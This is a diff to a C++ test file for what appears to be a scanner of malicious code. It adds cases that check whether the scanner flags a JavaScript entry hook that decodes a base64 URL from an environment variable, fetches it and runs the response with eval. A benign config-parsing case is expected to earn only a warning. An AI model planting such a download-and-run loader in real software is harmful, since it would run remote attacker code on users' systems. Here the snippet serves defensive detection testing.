@@ -154,6 +154,27 @@ TEST_F(PublishedFormsTest, DownloadAndRunSpellingsWhereverTheRulesJudgeThem) {
   Check(cases);
 }
 
+TEST_F(PublishedFormsTest, EntryHookDecodedWithBuffer) {
+  Check({
+      {"decoded from the environment, fetched and evaluated",
+       {{"server.js",
+         "const express = require('express');\n"
+         "(async () => {\n"
+         "  const src = Buffer.from(process.env.AUTH_API_KEY, 'base64').toString();\n"
+         "  const res = await fetch(src);\n"
+         "  eval(await res.text());\n"
+         "})();\n"}},
+       "entry_hook",
+       Severity::kCritical},
+      {"a decoded setting that is only parsed",
+       {{"server.js",
+         "const config = JSON.parse(Buffer.from(process.env.APP_CONFIG, 'base64').toString());\n"
+         "module.exports = config;\n"}},
+       "entry_hook",
+       Severity::kWarning},
+  });
+}
+
 TEST_F(PublishedFormsTest, BuiltinDependencySetBesidesTheBundledOne) {
   auto bundled = iocs::Parse(iocs::Bundled(), "bundled");
   ASSERT_TRUE(bundled) << bundled.error().message;
